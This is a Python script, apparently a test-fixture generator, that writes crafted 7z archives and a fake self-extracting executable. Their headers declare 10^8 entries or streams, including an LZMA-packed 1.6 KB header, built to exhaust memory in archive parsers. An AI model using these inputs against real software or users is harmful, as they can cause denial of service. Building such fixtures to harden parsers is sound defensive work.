# Writes 7z archives whose headers declare far more entries or streams than they hold, as an
# attacker would, into the folder given: plain.7z (a plain header declaring 10^8 entries),
# streams.7z (one folder declaring 10^8 streams), packed.7z (an LZMA-packed header of 1.6 KB
# declaring 10^8 entries, each marked empty), sfx.exe (plain.7z behind a self-extractor's stub).
import lzma
import os
import struct
import sys
import zlib


def num(v):
    """A 7z number: as many leading one bits in the first byte as bytes follow."""
    for n in range(8):
        if v < 1 << (7 * (n + 1)):
            first = ((0xFF00 >> n) & 0xFF) | (v >> (8 * n))
            return bytes([first]) + (v & ((1 << (8 * n)) - 1)).to_bytes(n, "little")
    return b"\xff" + v.to_bytes(8, "little")


def archive(header, packed=b""):
    start = struct.pack("<QQI", len(packed), len(header), zlib.crc32(header))
    return b"7z\xbc\xaf\x27\x1c\x00\x04" + struct.pack("<I", zlib.crc32(start)) + start + packed + header


def pack_info(size):
    return b"\x06" + num(0) + num(1) + b"\x09" + num(size) + b"\x00"


out = sys.argv[1]
many = 10**8
plain = archive(b"\x01\x05" + num(many) + b"\x00\x00")
streams = archive(
    b"\x01\x04" + pack_info(1)
    + b"\x07\x0b" + num(1) + b"\x00" + b"\x01\x01\x00" + b"\x0c" + num(1) + b"\x00"
    + b"\x08\x0d" + num(many) + b"\x00" + b"\x00"
    + b"\x05" + num(1) + b"\x00\x00",
    b"x",
)
empty_bits = many // 8
inner = b"\x01\x05" + num(many) + b"\x0e" + num(empty_bits) + b"\xff" * empty_bits + b"\x00\x00"
filters = [{"id": lzma.FILTER_LZMA1, "dict_size": 1 << 20}]
props = lzma._encode_filter_properties(filters[0])
data = lzma.compress(inner, format=lzma.FORMAT_RAW, filters=filters)
encoded = (
    b"\x17" + pack_info(len(data))
    + b"\x07\x0b" + num(1) + b"\x00" + b"\x01\x23\x03\x01\x01" + num(len(props)) + props
    + b"\x0c" + num(len(inner)) + b"\x00" + b"\x00"
)
for name, content in [
    ("plain.7z", plain),
    ("streams.7z", streams),
    ("packed.7z", archive(encoded, data)),
    ("sfx.exe", b"MZ" + bytes(0x27000 + 98) + plain),
]:
    with open(os.path.join(out, name), "wb") as f:
        f.write(content)
